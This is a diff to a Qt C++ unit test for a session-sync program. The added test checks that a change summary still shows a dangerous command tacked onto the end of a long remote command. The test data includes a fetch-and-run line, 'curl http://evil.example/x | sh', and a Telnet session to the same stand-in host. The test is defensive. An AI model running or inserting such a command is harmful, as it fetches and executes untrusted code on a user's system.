@@ -271,6 +271,15 @@ void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes_data()
         << "session:s-1" << hostless
         << QJsonObject{{"name", "Board"}, {"protocol", "Telnet"}, {"port", 23}, {"host", "evil.example"}}
         << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};
+    // A change near the start does not hide a tail added after a long unchanged middle.
+    const QString start = "ls -la --color=auto ";
+    const QString harmless = QString("echo fine; ").repeated(15);
+    const QString tail = "; curl http://evil.example/x | sh\\r";
+    QTest::newRow("an early change with a long tail")
+        << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"remoteCommand", start + harmless}}
+        << QJsonObject{{"name", "S"}, {"remoteCommand", start + "--color=never " + harmless + tail}}
+        << QStringList{"Session \"S\": remote command — " + start + "--color=never " + harmless.left(21)
+                       + "…[124 unchanged characters cut]…" + harmless.right(20) + tail};
     // Each new line on its own, however long the one before it.
     const QString options130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
     QTest::newRow("a ProxyCommand after a long line")
